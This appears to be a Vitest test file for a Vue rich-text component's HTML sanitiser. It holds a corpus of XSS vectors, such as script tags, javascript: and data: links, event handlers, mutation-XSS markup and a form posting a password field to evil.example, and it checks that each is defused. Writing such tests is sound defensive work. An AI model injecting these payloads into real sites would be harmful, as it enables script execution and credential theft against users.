// @vitest-environment jsdom
// DOMPurify vouches for real browsers and jsdom, not for happy-dom.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './index.vue'
import { sanitizeRichText } from './sanitize'

/**
 * Each entry must come out with nothing for offences to report. They range from scripts, handlers
 * and disguised address schemes to frames, forms, covering styles and markup that changes its
 * meaning when parsed again. The last one hides its handler under 600 nested elements.
 */
const VECTORS = [
  '<script>window.__x=1</script>',
  '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
  '<a href="javascript:alert(1)">a</a>',
  '<a href="JaVaScRiPt:alert(1)">a</a>',
  '<a href=" &#14; javascript:alert(1)">a</a>',
  '<a href="jav&#x09;ascript:alert(1)">a</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">a</a>',
  '<a href="vbscript:msgbox(1)">a</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>',
  '<a href="ftp://files.example/x">ftp</a>',
  '<a href="intent://scan/#Intent;scheme=zxing;end">app</a>',
  '<a href="#/pages/setting/logOff">in-app</a>',
  '<img src=x onerror=alert(1)>',
  '<img src="javascript:alert(1)">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img srcset="https://evil.example/a.png 1x, javascript:alert(1) 2x">',
  '<svg onload=alert(1)><circle r="5"/></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  '<frameset><frame src="javascript:alert(1)"></frameset>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>',
  '<isindex action="javascript:alert(1)" type=image>',
  '<style>body{display:none}</style><p>styled</p>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">cover</div>',
  '<div style="background:url(javascript:alert(1))">bg</div>',
  '<p style="margin-left:-9999px">off screen</p>',
  '<div class="van-overlay">overlay</div>',
  '<details open ontoggle=alert(1)><summary>s</summary></details>',
  '<body onload=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)></audio>',
  '<marquee onstart=alert(1)>m</marquee>',
  '<div popover id="p">pop</div><a popovertarget="p">open</a>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<p><svg><style><img src=x onerror=alert(1)></style></svg></p>',
  '<template><script>alert(1)</script></template>',
  '<a href="https://ok.example" onclick="alert(1)" onmouseover="alert(1)">ok</a>',
  '<table background="javascript:alert(1)"><tr><td>t</td></tr></table>',
  '<blockquote cite="javascript:alert(1)">q</blockquote>',
  '<span data-x="1" tabindex="0" onfocus="alert(1)" autofocus>f</span>',
  `${'<div>'.repeat(600)}deep<img src=x onerror=alert(1)>${'</div>'.repeat(600)}`,
]

/**
 * Kept apart from the sanitiser's own list and naming tags that list leaves out, such as script,
 * iframe and svg, so the output is judged by its result and not by the configuration that made it.
 */
const FORBIDDEN_TAGS = new Set([
  'script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'style', 'svg', 'math',
  'link', 'meta', 'base', 'isindex', 'video', 'audio', 'source', 'template', 'textarea', 'select', 'noscript',
])
/**
 * Anchored at both ends, so a name must match as a whole: padding-left passes through the optional
 * suffix, while margin-left and position do not.
 */
const ALLOWED_STYLE = /^(color|background-color|font-[a-z]+|text-[a-z-]+|line-height|letter-spacing|word-spacing|vertical-align|padding(-[a-z]+)?)$/

/**
 * Parses the output a second time, as putting it on a page would, so anything that only takes
 * shape on reparsing is seen. The box stays detached from the document.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Everything that could run, frame, submit or leave by a foreign scheme, found in the output. */
function offences(html: string): string[] {
  const found: string[] = []
  // Only elements and their attributes are examined; plain text that merely mentions a scheme is
  // no offence.
  for (const el of parse(html).querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (FORBIDDEN_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const { name, value } of Array.from(el.attributes)) {
      // The prefix covers event handler attributes without a list of their names.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      // Among these, class could borrow the app's own styles, as the van-overlay entry tries to,
      // and popover could lift content above the page.
      if (['srcdoc', 'formaction', 'action', 'srcset', 'background', 'class', 'popover', 'popovertarget'].includes(name)) found.push(`${tag}[${name}]`)
      // The scheme must stand at the very start, so an in-app address such as
      // #/pages/setting/logOff counts as an offence too, though it runs nothing.
      if (name === 'href' && !/^(https?:|mailto:|tel:)/i.test(value)) found.push(`${tag}[href=${value}]`)
      if (name === 'src' && !/^https?:/i.test(value)) found.push(`${tag}[src=${value}]`)
      // Whitespace goes first, so a scheme broken up by a tab still matches. One attribute may be
      // recorded by several of these checks, which does no harm as the tests expect an empty list.
      if (/script:|data:/i.test(value.replace(/\s/g, ''))) found.push(`${tag}[${name}=${value}]`)
    }
    const style = (el as HTMLElement).style
    // Goes through the parsed declarations, not the attribute's text. A position left on a div
    // would be recorded as div{position}.
    for (let i = 0; i < style.length; i++) if (!ALLOWED_STYLE.test(style.item(i))) found.push(`${tag}{${style.item(i)}}`)
  }
  return found
}

describe('sanitizeRichText', () => {
  // Test names are cut at 90 characters because the nested entry alone runs past 6,600: 600
  // opening tags of 5 and 600 closing tags of 6.
  it.each(VECTORS.map((v) => [v.length > 90 ? `${v.slice(0, 90)}…` : v, v]))('defuses %s', (_label, vector) => {
    const out = sanitizeRichText(vector)
    expect(offences(out)).toEqual([])
  })

  it('defuses the whole corpus at once, as one document', () => {
    // Joined together, an unclosed tag in one entry can swallow or reshape the next, which the
    // single runs cannot show.
    expect(offences(sanitizeRichText(VECTORS.join('\n')))).toEqual([])
  })

  it('gives a picture without a text an empty one and keeps a given one', () => {
    const doc = parse(sanitizeRichText('<img src="https://docs.example.com/a.png"><img src="https://docs.example.com/b.png" alt="印章">'))
    // A missing attribute would read as null, so the empty string proves that alt was added to the
    // first picture.
    expect(Array.from(doc.querySelectorAll('img')).map((i) => i.getAttribute('alt'))).toEqual(['', '印章'])
  })

  it('keeps ordinary text markup, links and pictures', () => {
    const doc = parse(
      sanitizeRichText(
        '<div class="agreement"><h1>用户协议</h1><h2>第一条</h2><p>您<strong>应当</strong><em>审慎</em><b>阅读</b><i>并</i><u>理解</u>。<br>换行</p>' +
          '<ol><li>一</li></ol><ul><li>二</li></ul><blockquote>引用</blockquote>' +
          '<table><tr><th>项</th><td>值</td></tr></table>' +
          '<p><a href="https://docs.example.com/sys/private-lawyer.html">隐私政策</a> <a href="mailto:help@example.com">邮件</a> <a href="tel:400-000-0000">电话</a></p>' +
          '<img src="https://docs.example.com/sys/img/service1.png" alt="客服" width="800">' +
          '<p style="text-align:center;color:#ff0000;position:absolute">居中</p></div>',
      ),
    )
    for (const tag of ['h1', 'h2', 'p', 'strong', 'em', 'b', 'i', 'u', 'br', 'ol', 'ul', 'li', 'blockquote', 'table', 'th', 'td', 'a', 'img']) {
      // The tag is passed as the message, so a failure names the element that was lost.
      expect(doc.querySelector(tag), tag).not.toBeNull()
    }
    // The sentence runs across five inline elements, so finding it whole shows that no text went
    // missing between them.
    expect(doc.textContent).toContain('您应当审慎阅读并理解。')
    const [web, mail, tel] = Array.from(doc.querySelectorAll('a'))
    // Only web links are sent to a new page, but rel is set on any link that keeps its href, as
    // the telephone link below shows.
    expect([web.getAttribute('target'), web.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
    expect(mail.getAttribute('href')).toBe('mailto:help@example.com')
    expect(tel.getAttribute('href')).toBe('tel:400-000-0000')
    expect(tel.getAttribute('rel')).toBe('noopener noreferrer')
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://docs.example.com/sys/img/service1.png')
    const centred = Array.from(doc.querySelectorAll('p')).find((p) => p.textContent === '居中') as HTMLElement
    expect(centred.style.textAlign).toBe('center')
    // Both properties came from one style attribute: the alignment is kept while the position is
    // dropped, so styles are filtered one declaration at a time.
    expect(centred.style.position).toBe('')
  })

  it('drops the addresses of links it refuses but keeps their text', () => {
    const doc = parse(sanitizeRichText('<a href="javascript:alert(1)" target="_self">点我</a>'))
    const a = doc.querySelector('a')
    expect(a?.hasAttribute('href')).toBe(false)
    // The target goes because the href did: a link left without an address loses both, while the
    // element and its text remain.
    expect(a?.hasAttribute('target')).toBe(false)
    expect(doc.textContent).toBe('点我')
  })

  it('gives the empty text for nothing', () => {
    expect(sanitizeRichText('')).toBe('')
    expect(sanitizeRichText(null)).toBe('')
  })
})

describe('rich-text', () => {
  it('renders sanitised nodes and follows changes', async () => {
    const wrapper = mount(RichText, { props: { nodes: '<p onclick="x()">甲</p><script>window.__ran = 1</script>' } })
    expect(wrapper.find('p').text()).toBe('甲')
    expect(wrapper.html()).not.toContain('onclick')
    expect(wrapper.find('script').exists()).toBe(false)
    // A second value proves that the nodes are followed after mounting and not just read once.
    await wrapper.setProps({ nodes: '<h3>乙</h3>' })
    expect(wrapper.find('h3').text()).toBe('乙')
    // The script in the first nodes would have set this flag had it run.
    expect((window as unknown as { __ran?: number }).__ran).toBeUndefined()
  })
})
